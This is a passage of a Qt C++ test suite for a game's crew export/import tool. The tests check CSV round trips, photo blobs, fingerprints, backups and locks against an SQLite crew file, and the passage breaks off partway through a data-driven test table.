// zylcrew-tripulacao run as the player runs it, in the game's folder: every check on the crew
// goes through a separate SQLite connection or the file's bytes.
#include "CrewFixture.h"
#include "PhotoFixtures.h"
#include "pictures/PictureFile.h"

#include <QBuffer>
#include <QDir>
#include <QDirIterator>
#include <QFile>
#include <QImageWriter>
#include <QProcess>
#include <QRandomGenerator>
#include <QRegularExpression>
#include <QStandardPaths>
#include <QTemporaryDir>
#include <QTest>
#include <QtEndian>

#include <functional>

#include <sys/resource.h>
#include <sys/stat.h>
#include <unistd.h>

using namespace testing_support;

namespace {

// The crew file the program looks for in its working folder, and the backup copy an import leaves
// beside it and a restore reads back. Other names the tests check are built on the first: restores
// keep the replaced crew as "stshv11.avm.1.bak", "stshv11.avm.2.bak" and so on, and the journal,
// WAL and shared-memory files SQLite would put next to it must be absent after a failed run.
const QString Database = QStringLiteral("stshv11.avm");
const QString Copy = QStringLiteral("stshv11.avm.bak");

// Every field of every record, blobs and text in hex with their types: equal dumps are equal crews.
const QString CrewDump = QStringLiteral(
    "SELECT rowid || '|' || typeof(Nome) || ':' || hex(Nome) || '|' || typeof(Foto) || ':' || hex(Foto) || '|' || "
    "quote(Profissao) || '|' || quote(Valor) || '|' || quote(StatusA) || '|' || quote(StatusB) || '|' || "
    "quote(Area) || '|' || quote(Saude) || '|' || quote(Stress) || '|' || quote(Fadiga) || '|' || quote(Notas) "
    "FROM Disponiveis ORDER BY rowid");

// The outcome of one run of the program. exitCode stays -1 when the run timed out or ended
// abnormally, so a comparison with any real exit code fails; out and err are then left empty,
// because nothing is read from a process that did not finish.
struct Run {
    int exitCode = -1;
    QString out;
    QString err;
};

// What a run may have of the system: a limit on one resource, none when bytes is 0.
std::function<void()> limited(decltype(RLIMIT_AS) resource, rlim_t bytes)
{
    // A zero limit gives an empty std::function, which run() then treats as no child modifier at
    // all; hugeFieldIsAnErrorNotAnAbort passes 0 this way under sanitizers.
    if (!bytes)
        return {};
    // Soft and hard limits are both set to bytes, so the child cannot raise the limit again. The
    // lambda runs in the forked child before exec, so the limit falls on the program and not on
    // the test process.
    return [resource, bytes] {
        const struct rlimit limit {bytes, bytes};
        ::setrlimit(resource, &limit);
    };
}

// Within timeoutMs, or the run counts as never ended (exit code -1), as does a crash; inChild
// runs in the child before the program starts.
Run run(const QString &directory, const QStringList &arguments, int timeoutMs = 120000, const std::function<void()> &inChild = {})
{
    // Every test here passes the game's temporary folder, so relative names such as "saida",
    // "editado.csv" and "pics/a.bmp" resolve in it, as they would for a player running the program
    // from the game's folder.
    QProcess process;
    process.setWorkingDirectory(directory);
    // setChildProcessModifier is Qt's Unix hook that runs the callable in the child after fork and
    // before exec.
    if (inChild)
        process.setChildProcessModifier(inChild);
    // TRIPULACAO is the program's path as a string literal supplied by the build; the arguments go
    // to the program as they are, with no shell in between.
    process.start(QStringLiteral(TRIPULACAO), arguments);
    Run result;
    // The default of 120000 ms is two minutes. On a timeout or crash the function returns at once
    // without reading output; the QProcess destructor then kills a child that is still running, so
    // a hung run cannot outlive the test.
    if (!process.waitForFinished(timeoutMs) || process.exitStatus() != QProcess::NormalExit)
        return result;
    result.exitCode = process.exitCode();
    result.out = QString::fromUtf8(process.readAllStandardOutput());
    result.err = QString::fromUtf8(process.readAllStandardError());
    return result;
}

// Truncates any earlier content and succeeds only when the file opened and every byte was written,
// so a short write fails the QVERIFY around it. An empty array gives an empty file, which several
// tests use to plant an empty backup copy.
bool writeFile(const QString &path, const QByteArray &bytes)
{
    QFile file(path);
    return file.open(QIODevice::WriteOnly | QIODevice::Truncate) && file.write(bytes) == bytes.size();
}

QStringList names(const QString &database)
{
    // ORDER BY rowid lists the crew in row-id order, so a list such as {"Ana", "Bruno", "Carla"}
    // is compared against records 1, 2 and 3 in turn.
    return query(database, QStringLiteral("SELECT Nome FROM Disponiveis ORDER BY rowid"));
}

QByteArray photoOf(const QString &database, int rowid)
{
    // SQLite's hex() turns a blob into hex digits that fromHex reads back to the stored bytes.
    // hex(NULL) is an empty string and a missing row gives no row at all; both end as an empty
    // array, so a record without a photo and a record that does not exist look the same here.
    const QStringList hex = query(database, QStringLiteral("SELECT hex(Foto) FROM Disponiveis WHERE rowid = %1").arg(rowid));
    return hex.isEmpty() ? QByteArray() : QByteArray::fromHex(hex.front().toLatin1());
}

QByteArray encoded(const QImage &image, const char *format)
{
    // The image is encoded into the array through a QBuffer in the named format, such as "png",
    // "jpeg", "ico" or "bmp"; no file is touched.
    QByteArray bytes;
    QBuffer buffer(&bytes);
    buffer.open(QIODevice::WriteOnly);
    QImageWriter writer(&buffer, format);
    writer.write(image);
    return bytes;
}

QImage filled(QSize size, QColor colour)
{
    // An image of one colour in a format with an alpha channel; the colours passed in by the tests
    // are opaque.
    QImage image(size, QImage::Format_ARGB32);
    image.fill(colour);
    return image;
}

// An exported CSV file as if written by hand: the fingerprint column taken out.
QByteArray withoutFingerprints(const QByteArray &csv)
{
    // Turns an export into what a hand-written file would hold. Example: the header
    // "...,Foto,Impressao\r\n" becomes "...,Foto\r\n", and a row "3,Carla,...,,<64 hex
    // digits>\r\n" becomes "3,Carla,...,\r\n".
    QString text = QString::fromUtf8(csv);
    text.replace(QStringLiteral(",Impressao\r\n"), QStringLiteral("\r\n"));
    // Every comma followed by 64 lowercase hex digits at the end of a CR LF line is removed. Only
    // CR LF line ends are matched, which is how the export ends its lines, as
    // exportWritesEveryRecordAndPhoto checks.
    text.replace(QRegularExpression(QStringLiteral(",[0-9a-f]{64}\r\n")), QStringLiteral("\r\n"));
    return text.toUtf8();
}

bool isRegularFileAt(const QString &path)
{
    // lstat rather than stat, so a symbolic link in the file's place counts as not regular;
    // st_nlink == 1 turns away a name that is a second hard link to another file, such as the crew
    // file itself.
    struct stat info {};
    return ::lstat(QFile::encodeName(path).constData(), &info) == 0 && S_ISREG(info.st_mode) && info.st_nlink == 1;
}

// A failure is told in one line on standard error.
bool isOneLine(const QString &text)
{
    // Exactly one newline, and it is the last character: an empty string, a message without its
    // final newline, or a message spread over two lines all fail.
    return text.count(u'\n') == 1 && text.endsWith(u'\n');
}

// Another process holding a file, as the running game does.
class LockHolder
{
public:
    LockHolder(const QString &path, const QString &mode)
    {
        // HOLD_LOCK is a helper program from the build, given the file and a mode ("read", "write"
        // or "exclusive" in these tests). The lock counts as held only if the helper's first line,
        // trimmed, is "locked" within 10 s; otherwise isLocked() is false and the tests stop at
        // their QVERIFY.
        m_process.start(QStringLiteral(HOLD_LOCK), {path, mode});
        m_locked = m_process.waitForReadyRead(10000) && m_process.readLine().trimmed() == "locked";
    }
    ~LockHolder()
    {
        // Closes the helper's standard input and gives it up to 10 s to end; if it is still
        // running after that, the QProcess destructor kills it. The tests declare holders in an
        // inner block, so this happens before they read the files back.
        m_process.closeWriteChannel();
        m_process.waitForFinished(10000);
    }
    bool isLocked() const { return m_locked; }

private:
    QProcess m_process;
    bool m_locked = false;
};

} // namespace

// Each test function runs against a fresh game folder made by init(); data-driven functions get
// one per data row, because QTest calls init() before every row. The program is judged from
// outside: its exit code, its two output streams, and the files it leaves.
class TripulacaoTest : public QObject
{
    Q_OBJECT

private slots:
    void initTestCase();
    void init();

    void commandLine_data();
    void commandLine();
    void noCrewDatabaseIsTold();

    void exportWritesEveryRecordAndPhoto();
    void roundTripLeavesTheCrewIdentical();
    void importPutsBackWhatWasExported();
    void oldExportRenamesNobody_data();
    void oldExportRenamesNobody();
    void editedCsvAppliesExactlyTheIntendedChanges_data();
    void editedCsvAppliesExactlyTheIntendedChanges();
    void reEditedSheetImportsAgain_data();
    void reEditedSheetImportsAgain();
    void untouchedRowsAreSkippedWhateverTheRecordHolds_data();
    void untouchedRowsAreSkippedWhateverTheRecordHolds();
    void everyRefusedLineIsToldAndNothingWritten_data();
    void everyRefusedLineIsToldAndNothingWritten();
    void secondImportIsToldAnotherIsRunning();
    void concurrentImportsEndSound();
    void exportToAReadOnlyFileSystemSaysSo();
    void unwrittenColumnsAreComparedNeverWritten();
    void verifyTellsWhatWouldChangeAndWritesNothing();
    void badRowWritesNothingAndNamesItsLine_data();
    void badRowWritesNothingAndNamesItsLine();
    void importKeepsTheEditorsRules_data();
    void importKeepsTheEditorsRules();
    void hugeFieldIsAnErrorNotAnAbort();
    void reportShowsEveryCharacter();
    void reportThatCannotBeWrittenIsAFailure();
    void formulaNamesComeBackFromASpreadsheet_data();
    void formulaNamesComeBackFromASpreadsheet();
    void hostileFilesEndSound_data();
    void hostileFilesEndSound();

    void restoreBringsBackTheOriginal();
    void restoreReplacesAFileThatIsNoDatabase();
    void restoreIntoWalFileOfAnotherPageSize_data();
    void restoreIntoWalFileOfAnotherPageSize();
    void restoreRefusesAnEmptyCopyUnlessAsked();
    void restoreFollowsALinkedCrewFile_data();
    void restoreFollowsALinkedCrewFile();
    void restoreRefusesADamagedCopy_data();
    void restoreRefusesADamagedCopy();
    void killedMidwayLeavesTheOldCrewOrTheNew_data();
    void killedMidwayLeavesTheOldCrewOrTheNew();
    void lockHeldByAnotherProgramChangesNothing_data();
    void lockHeldByAnotherProgramChangesNothing();

    void adjustMakesPhotoBoxBitmaps_data();
    void adjustMakesPhotoBoxBitmaps();
    void adjustRefusesWhatIsNoPicture_data();
    void adjustRefusesWhatIsNoPicture();
    void adjustStaysWithinMemory_data();
    void adjustStaysWithinMemory();

private:
    // Joins a relative name onto the current game folder; usable only after init() has created
    // m_game.
    QString gamePath(const QString &name) const { return QDir(m_game->path()).filePath(name); }
    void makeThreeAstronauts();

    // m_pictures and the three picture byte arrays are made once for the whole run; m_game is
    // replaced before every test, and replacing the unique_ptr deletes the previous QTemporaryDir,
    // which removes its folder.
    QTemporaryDir m_pictures;
    QByteArray m_bmp;
    QByteArray m_ico;
    QByteArray m_wmf;
    std::unique_ptr<QTemporaryDir> m_game;
};

void TripulacaoTest::initTestCase()
{
    // MAKE_CREW_DB is a helper program from the build; with --pictures it writes sample pictures
    // into the folder, three here, read back by the names below. Only the BMP is checked by its
    // "BM" signature; the ICO and WMF only have to be non-empty.
    QVERIFY(m_pictures.isValid());
    QProcess maker;
    maker.start(QStringLiteral(MAKE_CREW_DB), {QStringLiteral("--pictures"), m_pictures.path(), QStringLiteral("3")});
    QVERIFY(maker.waitForFinished(60000) && maker.exitCode() == 0);
    m_bmp = fileBytes(m_pictures.filePath(QStringLiteral("astronauta_001.bmp")));
    m_ico = fileBytes(m_pictures.filePath(QStringLiteral("astronauta_002.ico")));
    m_wmf = fileBytes(m_pictures.filePath(QStringLiteral("astronauta_003.wmf")));
    QVERIFY(m_bmp.startsWith("BM") && !m_ico.isEmpty() && !m_wmf.isEmpty());
}

void TripulacaoTest::init()
{
    // Every game folder starts with pics/ holding one picture of each format and no crew file;
    // tests that need a crew call makeThreeAstronauts() or the crew-maker helper, so commandLine
    // and noCrewDatabaseIsTold run in a folder without one.
    m_game = std::make_unique<QTemporaryDir>();
    QVERIFY(m_game->isValid());
    QDir(m_game->path()).mkdir(QStringLiteral("pics"));
    QVERIFY(writeFile(gamePath(QStringLiteral("pics/a.bmp")), m_bmp));
    QVERIFY(writeFile(gamePath(QStringLiteral("pics/b.ico")), m_ico));
    QVERIFY(writeFile(gamePath(QStringLiteral("pics/c.wmf")), m_wmf));
}

void TripulacaoTest::makeThreeAstronauts()
{
    // Records 1 to 3 in insertion order: Ana with the BMP, Bruno with the ICO, Carla without a
    // photo. The other columns come from the fixture; unwrittenColumnsAreComparedNeverWritten
    // shows Profissao 'Piloto' and Valor 1000 in all three rows, and its comment gives Saude 87.5.
    QVERIFY(createCrewDatabase(gamePath(Database),
        {{QStringLiteral("Ana"), m_bmp}, {QStringLiteral("Bruno"), m_ico}, {QStringLiteral("Carla")}}));
}

void TripulacaoTest::commandLine_data()
{
    QTest::addColumn<QStringList>("arguments");
    QTest::addColumn<int>("exitCode");
    QTest::addColumn<QString>("told");

    // Usage mistakes end with exit code 2, failures while working with 1, and success with 0; help
    // and version go to standard output, each mistake to standard error.
    QTest::newRow("help") << QStringList{"--help"} << 0 << "Utilização: zylcrew-tripulacao COMANDO";
    // ZYL_VERSION_SHOWN is a string literal from the build, pasted onto the others; the expected
    // text ends in a newline, so the output must hold the name, a space, the version and the line
    // end.
    QTest::newRow("version") << QStringList{"--version"} << 0 << "zylcrew-tripulacao " ZYL_VERSION_SHOWN "\n";
    QTest::newRow("no command") << QStringList{} << 2 << "falta o comando";
    QTest::newRow("unknown command") << QStringList{"apagar"} << 2 << "comando desconhecido 'apagar'";
    QTest::newRow("unknown option") << QStringList{"exportar", "x", "--depressa"} << 2 << "opção desconhecida 'depressa'";
    QTest::newRow("missing folder") << QStringList{"exportar"} << 2 << "utilização: zylcrew-tripulacao exportar PASTA";
    QTest::newRow("one argument too many") << QStringList{"repor", "agora"} << 2 << "utilização: zylcrew-tripulacao repor";
    // --verificar is accepted with importar only; with exportar it is a usage error that names the
    // option.
    QTest::newRow("verify with another command") << QStringList{"exportar", "x", "--verificar"} << 2 << "--verificar";
}

void TripulacaoTest::commandLine()
{
    QFETCH(QStringList, arguments);
    QFETCH(int, exitCode);
    QFETCH(QString, told);

    const Run result = run(m_game->path(), arguments);
    QCOMPARE(result.exitCode, exitCode);
    if (exitCode == 0) {
        // On success the text must be on standard output with standard error empty; on failure the
        // reverse, and the error must be a single line.
        QVERIFY2(result.out.contains(told), qPrintable(result.out));
        QVERIFY(result.err.isEmpty());
    } else {
        QVERIFY2(isOneLine(result.err) && result.err.contains(told), qPrintable(result.err));
        QVERIFY(result.out.isEmpty());
    }
    // At this point the game folder holds only the pics folder, so any file a command created,
    // such as a half-written export, shows up in this listing. Folders are not listed.
    QCOMPARE(QDir(m_game->path()).entryList(QDir::Files), QStringList());
}

void TripulacaoTest::noCrewDatabaseIsTold()
{
    // With no crew file in the folder the export must end with exit code 1 and error number 3024,
    // without having written the CSV under saida/.
    const Run result = run(m_game->path(), {QStringLiteral("exportar"), QStringLiteral("saida")});
    QCOMPARE(result.exitCode, 1);
    QVERIFY2(isOneLine(result.err) && result.err.contains(QStringLiteral("erro 3024")), qPrintable(result.err));
    QVERIFY(!QFileInfo::exists(gamePath(QStringLiteral("saida/tripulacao.csv"))));
}

void TripulacaoTest::exportWritesEveryRecordAndPhoto()
{
    QProcess maker;
    // 40 records with photos of the listed kinds, "none" among them. Deleting rowid % 7 = 3 then
    // removes records 3, 10, 17, 24, 31 and 38, leaving 34 with gaps in the row ids, so the export
    // cannot number rows by position.
    maker.start(QStringLiteral(MAKE_CREW_DB), {gamePath(Database), QStringLiteral("40"), QStringLiteral("--photos=bmp,ico,wmf,none")});
    QVERIFY(maker.waitForFinished(60000) && maker.exitCode() == 0);
    // Record 5 gets a four-byte blob as its photo; the kinds expected at the end include "bin"
    // beside bmp, ico and wmf, the extension such a blob must be written with.
    QVERIFY(exec(gamePath(Database), QStringLiteral("DELETE FROM Disponiveis WHERE rowid % 7 = 3; "
                                                    "UPDATE Disponiveis SET Foto = X'00112233' WHERE rowid = 5")));

    const Run result = run(m_game->path(), {QStringLiteral("exportar"), QStringLiteral("saida")});
    QCOMPARE(result.exitCode, 0);
    QVERIFY(result.err.isEmpty());

    const QByteArray csv = fileBytes(gamePath(QStringLiteral("saida/tripulacao.csv")));
    // The export starts with a UTF-8 byte order mark and a fixed header ending in CR LF. Foto and
    // Impressao come after the nine data columns, and Notas is not exported at all.
    QVERIFY(csv.startsWith("\xEF\xBB\xBFrowid,Nome,Profissao,Valor,StatusA,StatusB,Area,Saude,Stress,Fadiga,Foto,Impressao\r\n"));
    // sliced(3) drops the byte order mark; splitting on LF leaves each line's CR at its end,
    // removed below with chopped(1).
    const QList<QByteArray> lines = csv.sliced(3).split('\n');
    // Each value as the editor's labels show it: a real without a fraction has no ".0".
    QStringList columns{QStringLiteral("rowid")};
    for (const char *field : {"Nome", "Profissao", "Valor", "StatusA", "StatusB", "Area", "Saude", "Stress", "Fadiga"})
        columns << QStringLiteral("CASE WHEN typeof(%1) = 'real' AND %1 = CAST(%1 AS INTEGER) THEN CAST(CAST(%1 AS INTEGER) AS TEXT) "
                                  "ELSE %1 END").arg(QLatin1StringView(field));
    // Each expected row is the database's own text for rowid and the nine columns, joined with
    // commas and ending in one, so it must be an exact prefix of the exported line up to the Foto
    // cell. Example: Valor stored as the real 1000.0 gives "1000", while Saude 87.5 gives "87.5".
    const QStringList rows = query(gamePath(Database),
        QStringLiteral("SELECT %1 || ',' FROM Disponiveis ORDER BY rowid").arg(columns.join(QStringLiteral(" || ',' || "))));
    QCOMPARE(lines.size(), rows.size() + 2); // header, rows, and nothing after the last CR LF
    QStringList kinds;
    QStringList fingerprints;
    for (int i = 0; i < rows.size(); ++i) {
        // lines[0] is the header, so query row i pairs with lines[i + 1]; both follow rowid order.
        QString line = QString::fromUtf8(lines[i + 1]).chopped(1);
        // Last, each row's fingerprint: 64 hexadecimal digits, one of its own.
        const QString fingerprint = line.section(u',', -1);
        QVERIFY2(QRegularExpression(QStringLiteral("^[0-9a-f]{64}$")).match(fingerprint).hasMatch(), qPrintable(line));
        QVERIFY(!fingerprints.contains(fingerprint));
        fingerprints << fingerprint;
        // With the fingerprint and its comma gone the line is "rowid,...,Fadiga,Foto", so after
        // the prefix check what remains is the Foto cell alone.
        line.chop(fingerprint.size() + 1);
        QVERIFY2(line.startsWith(rows[i]), qPrintable(line + QStringLiteral(" / ") + rows[i]));
        const QString photo = line.mid(rows[i].size());
        const int rowid = rows[i].section(u',', 0, 0).toInt();
        const QByteArray stored = photoOf(gamePath(Database), rowid);
        // A record without a photo must have an empty Foto cell. Any other names
        // fotos/<rowid>.<kind> under the export folder, such as fotos/12.wmf for a record 12
        // holding a WMF, and that file must hold the stored blob byte for byte.
        if (stored.isEmpty()) {
            QCOMPARE(photo, QString());
            continue;
        }
        QCOMPARE(photo.section(u'.', 0, 0), QStringLiteral("fotos/%1").arg(rowid));
        QCOMPARE(fileBytes(gamePath(QStringLiteral("saida/") + photo)), stored);
        kinds << photo.section(u'.', 1);
    }
    kinds.removeDuplicates();
    kinds.sort();
    // After removing duplicates and sorting, the kinds seen must be exactly these four, so each
    // kind of photo the crew holds was written under its own extension.
    QCOMPARE(kinds, (QStringList{"bin", "bmp", "ico", "wmf"}));
    // The count in the message is the 34 records left, taken from the database rather than written
    // into the test.
    QVERIFY2(result.out.contains(QStringLiteral("Exportados %1 registos").arg(rows.size())), qPrintable(result.out));
}

void TripulacaoTest::roundTripLeavesTheCrewIdentical()
{
    // Rows chosen to strain a CSV round trip: a comma and quotes in a name, a semicolon, CR LF and
    // LF inside a name, spaces at both ends, a leading U+FEFF and an embedded NUL, an empty name,
    // text in number columns, 1e300 and 0.1, and a two-byte blob as a photo. Deleting record 2
    // leaves a gap, and 9000000000 is a row id past 32 bits.
    const QString schema = QStringLiteral(
        "CREATE TABLE Disponiveis (Nome TEXT, Foto BLOB, Profissao TEXT, Valor, StatusA, StatusB, Area, Saude, Stress, Fadiga, Notas);"
        "INSERT INTO Disponiveis VALUES ('Ana Silva', NULL, 'Piloto', 1000, 3, 'Em órbita', 'Destiny', 87.5, 12, 40, 'x');"
        "INSERT INTO Disponiveis VALUES ('Silva, Ana \"Zé\"', NULL, 'Eng.; chefe', 2.25, -1, NULL, '', 0.1, 1e300, '7', NULL);"
        "INSERT INTO Disponiveis VALUES ('um' || char(13, 10) || 'dois' || char(10) || 'três', NULL, ' espaços ', 'abc', 1, 2, 3, 4, 5, 6, 7);"
        "INSERT INTO Disponiveis VALUES (' Rui ', X'4E4F', 'Médico', 3, 3, 3, 3, 3, 3, 3, 3);"
        "INSERT INTO Disponiveis VALUES (char(65279) || 'Zeca' || char(0) || 'Zé', NULL, NULL, NULL, NULL, NULL, NULL, NULL, NULL, NULL, NULL);"
        "INSERT INTO Disponiveis VALUES ('', NULL, 'sem nome', 0, 0, 0, 0, 0, 0, 0, 0);"
        "DELETE FROM Disponiveis WHERE rowid = 2; INSERT INTO Disponiveis (rowid, Nome, Profissao) VALUES (9000000000, 'Último', 'x');");
    // No fixture rows are passed, so the schema text alone makes the table and every row.
    QVERIFY(createCrewDatabase(gamePath(Database), {}, schema));
    QVERIFY(exec(gamePath(Database), QStringLiteral("UPDATE Disponiveis SET Foto = X'%1' WHERE rowid = 1").arg(QString::fromLatin1(m_bmp.toHex()))));
    QVERIFY(exec(gamePath(Database), QStringLiteral("UPDATE Disponiveis SET Foto = X'%1' WHERE rowid = 3").arg(QString::fromLatin1(m_wmf.toHex()))));
    // Photos go in as hex literals, so the blobs are stored as they are: the BMP on record 1, the
    // WMF on record 3, the ICO on the row added here, which SQLite places after 9000000000.
    QVERIFY(exec(gamePath(Database), QStringLiteral("INSERT INTO Disponiveis (Nome, Foto) VALUES ('Ivo', X'%1')").arg(QString::fromLatin1(m_ico.toHex()))));
    const QStringList before = query(gamePath(Database), CrewDump);
    // Both the dump and the raw bytes are kept: the dump shows every value came back, the bytes
    // show that no write happened at all, not even one rewriting the same values.
    const QByteArray bytesBefore = fileBytes(gamePath(Database));

    Run result = run(m_game->path(), {QStringLiteral("exportar"), QStringLiteral("saida")});
    QCOMPARE(result.exitCode, 0);
    // The dry run with --verificar comes first, then the real import; both must report
    // before.size() records read and 0 changed, and neither may print "difere", the word the
    // report uses when a column the import does not write differs between file and database.
    for (const QString &mode : {QStringLiteral("--verificar"), QString()}) {
        QStringList arguments{QStringLiteral("importar"), QStringLiteral("saida/tripulacao.csv")};
        if (!mode.isEmpty())
            arguments << mode;
        result = run(m_game->path(), arguments);
        QVERIFY2(result.exitCode == 0, qPrintable(result.err));
        QVERIFY2(result.out.contains(QStringLiteral("%1 registos lidos; 0 ").arg(before.size())), qPrintable(result.out));
        QVERIFY2(!result.out.contains(QStringLiteral("difere")), qPrintable(result.out));
    }
    QCOMPARE(query(gamePath(Database), CrewDump), before);
    QCOMPARE(fileBytes(gamePath(Database)), bytesBefore);
    // An import that changes nothing leaves no backup copy behind.
    QVERIFY(!QFileInfo::exists(gamePath(Copy)));
}

void TripulacaoTest::importPutsBackWhatWasExported()
{
    QProcess maker;
    maker.start(QStringLiteral(MAKE_CREW_DB), {gamePath(Database), QStringLiteral("30"), QStringLiteral("--photos=bmp,ico,wmf")});
    QVERIFY(maker.waitForFinished(60000) && maker.exitCode() == 0);
    const QString namesAndPhotos = QStringLiteral("SELECT Nome || '|' || hex(Foto) FROM Disponiveis ORDER BY rowid");
    const QStringList before = query(gamePath(Database), namesAndPhotos);
    QCOMPARE(run(m_game->path(), {QStringLiteral("exportar"), QStringLiteral("saida")}).exitCode, 0);

    // After the export, records 3, 6, ..., 30, ten of the thirty, get a new name and the ICO as
    // photo, as another program would change them.
    QVERIFY(exec(gamePath(Database), QStringLiteral("UPDATE Disponiveis SET Nome = 'Trocado ' || rowid, Foto = X'%1' WHERE rowid % 3 = 0")
                                         .arg(QString::fromLatin1(m_ico.toHex()))));
    const QByteArray changed = fileBytes(gamePath(Database));
    // As exported, the fingerprints tell that records 3, 6, ... are no longer as they were; their
    // rows, left as exported, are skipped.
    Run result = run(m_game->path(), {QStringLiteral("importar"), QStringLiteral("saida/tripulacao.csv")});
    QVERIFY2(result.exitCode == 0, qPrintable(result.err));
    // With fingerprints, the ten changed records are seen as changed since the export, and their
    // untouched rows are skipped instead of being written back over the newer values: nothing
    // changes, down to the file's bytes.
    QVERIFY2(result.out.contains(QStringLiteral("10 linhas estão como foram exportadas")) && result.out.contains(QStringLiteral("30 registos lidos; 0 alterados.")),
        qPrintable(result.out));
    QCOMPARE(fileBytes(gamePath(Database)), changed);
    QVERIFY(!QFileInfo::exists(gamePath(Copy)));

    // Without the fingerprints the rows are matched by rowid and the columns never written,
    // which still hold: the names and photos come back.
    QVERIFY(writeFile(gamePath(QStringLiteral("saida/tripulacao.csv")), withoutFingerprints(fileBytes(gamePath(QStringLiteral("saida/tripulacao.csv"))))));
    // Without fingerprints, the rows of those ten records are matched through rowid and the
    // columns an import does not write, which the UPDATE left alone; each row is then taken as
    // what the player wants, and the old name and photo are written back: 10 changed.
    result = run(m_game->path(), {QStringLiteral("importar"), QStringLiteral("saida/tripulacao.csv")});
    QVERIFY2(result.exitCode == 0, qPrintable(result.err));
    QVERIFY2(result.out.contains(QStringLiteral("30 registos lidos; 10 alterados.")), qPrintable(result.out));
    QCOMPARE(query(gamePath(Database), namesAndPhotos), before);
    QCOMPARE(query(gamePath(Database), QStringLiteral("PRAGMA integrity_check")), QStringList{"ok"});
}

void TripulacaoTest::oldExportRenamesNobody_data()
{
    QTest::addColumn<bool>("fingerprints"); // else the column removed, as a file written by hand
    QTest::addColumn<bool>("edited"); // the row of record 2 edited in the file

    QTest::newRow("as exported, with fingerprints: every row skipped") << true << false;
    QTest::newRow("with fingerprints, the row of record 2 edited") << true << true;
    QTest::newRow("fingerprints removed, matched by the unwritten columns") << false << false;
}

void TripulacaoTest::oldExportRenamesNobody()
{
    QFETCH(bool, fingerprints);
    QFETCH(bool, edited);

    QProcess maker;
    maker.start(QStringLiteral(MAKE_CREW_DB), {gamePath(Database), QStringLiteral("5"), QStringLiteral("--photos=bmp,ico,wmf")});
    QVERIFY(maker.waitForFinished(60000) && maker.exitCode() == 0);
    QCOMPARE(run(m_game->path(), {QStringLiteral("exportar"), QStringLiteral("saida")}).exitCode, 0);
    if (!fingerprints)
        QVERIFY(writeFile(gamePath(QStringLiteral("saida/tripulacao.csv")), withoutFingerprints(fileBytes(gamePath(QStringLiteral("saida/tripulacao.csv"))))));
    // Another program deletes record 2; VACUUM gives the rows after it new row ids; a newcomer joins.
    QVERIFY(exec(gamePath(Database), QStringLiteral("DELETE FROM Disponiveis WHERE rowid = 2; VACUUM; "
                                                    "INSERT INTO Disponiveis (Nome, Profissao) VALUES ('Novo Recruta', 'Piloto')")));
    QCOMPARE(query(gamePath(Database), QStringLiteral("SELECT max(rowid) FROM Disponiveis")), QStringList{"5"});
    const QString dump = QStringLiteral("SELECT rowid || '|' || quote(Nome) || '|' || hex(Foto) || '|' || quote(Profissao) FROM Disponiveis ORDER BY rowid");
    const QStringList crew = query(gamePath(Database), dump);
    if (edited) {
        QByteArray csv = fileBytes(gamePath(QStringLiteral("saida/tripulacao.csv")));
        // Finds the line whose rowid cell is 2 and inserts text right after "\n2,", at the start
        // of its Nome cell, so the name becomes "Novo nome de " followed by the old one.
        const qsizetype row = csv.indexOf("\n2,");
        QVERIFY(row > 0);
        csv.insert(row + 3, "Novo nome de ");
        QVERIFY(writeFile(gamePath(QStringLiteral("saida/tripulacao.csv")), csv));
    }

    const Run result = run(m_game->path(), {QStringLiteral("importar"), QStringLiteral("saida/tripulacao.csv")});
    // Unedited with fingerprints, the import writes nothing, so the astronaut now at row id 2
    // keeps its own name and no backup copy appears.
    if (fingerprints && !edited) {
        QVERIFY2(result.exitCode == 0, qPrintable(result.err));
        QVERIFY2(result.out.contains(QStringLiteral("5 registos lidos; 0 alterados.")), qPrintable(result.out));
        QCOMPARE(query(gamePath(Database), dump), crew);
        QVERIFY(!QFileInfo::exists(gamePath(Copy)));
        return;
    }
    QCOMPARE(result.exitCode, 1);
    QVERIFY2(isOneLine(result.err) && result.err.contains(QStringLiteral("erro 3197: "))
            && result.err.contains(fingerprints ? QStringLiteral("linha 3: o registo 2 mudou") : QStringLiteral("linha 3: o registo 2 não é o astronauta"))
            && result.err.contains(QStringLiteral("Nada foi gravado.")),
        qPrintable(result.err));
    QCOMPARE(query(gamePath(Database), dump), crew);
    QVERIFY(!QFileInfo::exists(gamePath(Copy)));
}

void TripulacaoTest::editedCsvAppliesExactlyTheIntendedChanges_data()
{
    QTest::addColumn<QByteArray>("csv");
    QTest::addColumn<QStringList>("names");
    QTest::addColumn<QStringList>("photos"); // the file each record's photo now comes from; empty: unchanged

    // names lists records 1 to 3 afterwards; photos names the pics/ file each record's photo must
    // now equal, or is empty where the photo must stay as it was.
    const QStringList same{QString(), QString(), QString()};
    QTest::newRow("one name, CR LF") << QByteArray("rowid,Nome\r\n2,Bruno Alves\r\n")
                                     << QStringList{"Ana", "Bruno Alves", "Carla"} << same;
    QTest::newRow("quoted comma and doubled quotes") << QByteArray("rowid,Nome\r\n1,\"Silva, Ana \"\"Zé\"\"\"\r\n")
                                                     << QStringList{"Silva, Ana \"Zé\"", "Bruno", "Carla"} << same;
    QTest::newRow("line break inside quotes") << QByteArray("rowid,Nome\r\n3,\"Carla\r\nMaria\"\r\n")
                                              << QStringList{"Ana", "Bruno", "Carla\r\nMaria"} << same;
    QTest::newRow("Excel: byte order mark, semicolons, accents, a photo")
        << QByteArray("\xEF\xBB\xBFrowid;Nome;Foto\r\n1;João Gonçalves;\r\n2;Bruno;pics/c.wmf\r\n")
        << QStringList{"João Gonçalves", "Bruno", "Carla"} << QStringList{QString(), "c.wmf", QString()};
    QTest::newRow("LibreOffice: semicolons, quotes, no final line break")
        << QByteArray("rowid;Nome\n3;\"Carla; a \"\"Rápida\"\"\"") << QStringList{"Ana", "Bruno", "Carla; a \"Rápida\""}
        << same;
    QTest::newRow("UTF-8 without a byte order mark") << QByteArray("rowid,Nome\n1,Çeuta Ñúñez\n")
                                                     << QStringList{"Çeuta Ñúñez", "Bruno", "Carla"} << same;
    QTest::newRow("columns in another order") << QByteArray("Nome,rowid\nAna Paula,1\nCarla,3\n")
                                              << QStringList{"Ana Paula", "Bruno", "Carla"} << same;
    QTest::newRow("spaces around a name are kept") << QByteArray("rowid,Nome\n2, Bruno \n")
                                                   << QStringList{"Ana", " Bruno ", "Carla"} << same;
    QTest::newRow("photos only") << QByteArray("rowid,Foto\n3,pics/a.bmp\n1,pics/b.ico\n")
                                 << QStringList{"Ana", "Bruno", "Carla"} << QStringList{"b.ico", QString(), "a.bmp"};
    // Trailing rows whose cells are all empty, such as the two "," lines here, must be passed over
    // without an error.
